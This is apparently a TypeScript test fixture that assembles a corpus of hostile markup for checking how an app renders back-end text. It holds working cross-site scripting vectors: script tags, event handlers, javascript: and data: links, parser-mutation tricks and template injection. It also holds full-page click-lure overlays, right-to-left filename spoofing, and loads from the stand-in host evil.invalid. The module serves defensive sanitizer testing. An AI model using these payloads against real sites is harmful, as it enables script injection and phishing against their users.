// Hostile markup and text for every place the app shows what the back-end sends. Each payload
// that manages to run sets window.__pwned_<id>; each that manages to load something asks for
// http://evil.invalid/<id>..., so a test can tell which one got through.

export const FOREIGN = 'http://evil.invalid/';
/**
 * The id is joined on with no separator, so entry svg sets window.__pwned_svg. Ids have to stay
 * plain identifier characters, because the name is written after a dot and not inside brackets.
 */
export const FLAG_PREFIX = '__pwned_';

/**
 * One entry of the corpus. The id does three jobs: it ends the flag's name, starts the path of the
 * foreign address and labels the paragraph in corpusHtml. Two entries with the same id could not
 * be told apart.
 */
export interface Payload {
  id: string;
  /** What it tries. */
  kind: string;
  /**
   * The finished text, with flag and addresses already filled in. corpusHtml inserts it unescaped.
   */
  text: string;
}

/**
 * The statement has no quotes, spaces or semicolon, so it fits unchanged into quoted attributes,
 * unquoted ones and script bodies. It must go on starting with "window.": the datalink entry drops
 * those seven characters with slice(7) and puts the remaining __pwned_datalink=1 behind parent. or
 * opener.
 */
const flag = (id: string) => `window.${FLAG_PREFIX}${id}=1`;
const away = (id: string, file = '') => `${FOREIGN}${id}${file}`;

/**
 * Binds one id to both helpers before calling the template, so an entry can use its own flag and
 * address without spelling out the id.
 */
function make(id: string, kind: string, text: (set: string, url: (file?: string) => string) => string): Payload {
  return { id, kind, text: text(flag(id), (file = '') => away(id, file)) };
}

/**
 * Built once when the module loads, and corpusHtml keeps this order. The entries longword, rtl and
 * emoji use neither helper: they set no flag and ask for nothing foreign, so only their effect on
 * the display can be tested. In cssurl the doubled backslash leaves u\72l in the text, which CSS
 * reads as url, since hexadecimal 72 is the letter r.
 */
export const corpus: Payload[] = [
  make('script', 'script tags', (set) => `<script>${set}</script><SCRIPT SRC=data:text/javascript,${set}></SCRIPT>`),
  make('onerror', 'event handler on a broken picture', (set) => `<img src=x onerror="${set}"><img src="" onload="${set}">`),
  make('handlers', 'handlers that fire without a tap', (set) =>
    `<details open ontoggle="${set}"><summary>详情</summary></details><body onload="${set}"><marquee onstart="${set}">走马灯</marquee><input autofocus onfocus="${set}">`),
  make('svg', 'SVG with script and onload', (set) => `<svg onload="${set}"><script>${set}</script><animate onbegin="${set}" attributeName="x" dur="1s"/></svg>`),
  make('svgload', 'SVG that loads from outside', (_set, url) =>
    `<svg width="40" height="40"><image href="${url('.png')}" width="40" height="40"/><use xlink:href="${url('.svg#a')}"/><rect width="10" height="10" fill="url(${url('/paint#p')})" mask="url(${url('/mask')})"/></svg>`),
  make('jslink', 'javascript: links, also disguised', (set) =>
    `<a href="javascript:${set}">点击查看</a> <a href="JaVaScRiPt&#58;${set}">查看</a> <a href="jav&#x09;ascript:${set}">详情</a> <svg><a xlink:href="javascript:${set}"><text y="15">SVG链接</text></a></svg>`),
  make('datalink', 'data: links and frames', (set) =>
    `<a href="data:text/html,<script>opener.${set.slice(7)};parent.${set.slice(7)}</script>">资料</a> <iframe src="data:text/html,<script>parent.${set.slice(7)}</script>"></iframe> <iframe srcdoc="<script>parent.${set.slice(7)}</script>"></iframe>`),
  make('embed', 'object, embed, form and meta refresh', (set, url) =>
    `<object data="${url('/obj')}"></object><embed src="${url('/embed')}"><form action="${url('/form')}"><button formaction="javascript:${set}">提交</button></form><meta http-equiv="refresh" content="0;url=${url('/refresh')}"><base href="${url('/base/')}"><link rel="stylesheet" href="${url('.css')}">`),
  make('media', 'pictures and video from a foreign address', (_set, url) =>
    `<img src="${url('.png')}"><img src="//evil.invalid/media-proto.png"><img srcset="${url('-2x.png')} 2x"><video src="${url('.mp4')}" poster="${url('-poster.png')}" autoplay muted></video><audio src="${url('.mp3')}" autoplay></audio><table background="${url('-table.png')}"><tr><td>表格</td></tr></table>`),
  make('cssurl', 'CSS that loads from outside', (_set, url) =>
    `<p style="background:url(${url('-bg.png')})">背景</p><p style="background-image:u\\72l(${url('-escaped.png')})">转义</p><p style="background-image:image-set('${url('-set.png')}' 1x)">图集</p><style>@import url(${url('.css')});</style>`),
  make('overlay', 'CSS that covers the whole page', (set) =>
    `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(220,0,0,.92);color:#fff;font-size:40px" onclick="${set}">系统升级，请点击此处</div>` +
    `<a href="#" style="position:absolute;top:-2000px;left:-2000px;width:6000px;height:6000px;z-index:99999;display:block"></a>` +
    `<div style="margin-top:-3000px;height:10px"></div><style>*{visibility:hidden!important}body::after{content:'';position:fixed;inset:0;background:#000}</style>`),
  make('breakout', 'closing tags and quotes that try to leave an attribute or a block', (set) =>
    `"><img src=x onerror=${set}>'><script>${set}</script></textarea></title></style></noscript></template><svg onload=${set}>" onmouseover="${set}" x="`),
  make('mutation', 'markup that changes meaning when parsed twice', (set) =>
    `<noscript><p title="</noscript><img src=x onerror=${set}>"></noscript><math><mtext><table><mglyph><style><img src=x onerror=${set}></style></mglyph></table></mtext></math><form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${set} src>">`),
  make('template', 'template syntax of the view library', (set) => `{{constructor.constructor('${set}')()}} \${${set}} <div v-html="'<img src=x onerror=${set}>'">模板</div>`),
  make('longword', 'very long words', () => `${'长'.repeat(300)}${'W'.repeat(600)}https://example.invalid/${'a'.repeat(400)}`),
  make('rtl', 'right-to-left marks and overrides', () =>
    `\u202E订单已完成\u202C \u200F\u200Fמחיר ₪500\u200F \u2067عنوان\u2069 \u202Dgnp.exe\u202C \u061C\u200E混合 ltr`),
  make('emoji', 'emoji, joiners and stacked combining marks', () =>
    `👩‍👩‍👧‍👦🇨🇳🏳️‍🌈👍🏽 ${'Z\u0336\u0321\u031b\u0349a\u0335\u0328\u0347l\u0338\u0354g\u0334\u0324o'.repeat(6)}${'\u0300\u0301\u0302\u0303\u0304'.repeat(40)} \uFFFD\u200B\u2060`),
];

/** A payload cut to a field's length (in UTF-16 units, as the back-end counts), never inside a character. */
export function fitted(text: string, max: number): string {
  let out = '';
  // Walks by code point, so a surrogate pair arrives as one ch of length 2. An emoji joined from
  // several code points can still be cut between its parts.
  for (const ch of text) {
    // Stops at the first character that does not fit instead of skipping it, so the result stays a
    // prefix of the text. For 'a👍b' and max 2, 'a' is kept, then 1 + 2 exceeds 2 and the result is
    // 'a', one unit short of the limit.
    if (out.length + ch.length > max) break;
    out += ch;
  }
  return out;
}

/** All payloads as one piece of markup, each in its own paragraph. */
export const corpusHtml = corpus.map((p) => `<p data-payload="${p.id}">${p.text}</p>`).join('\n');
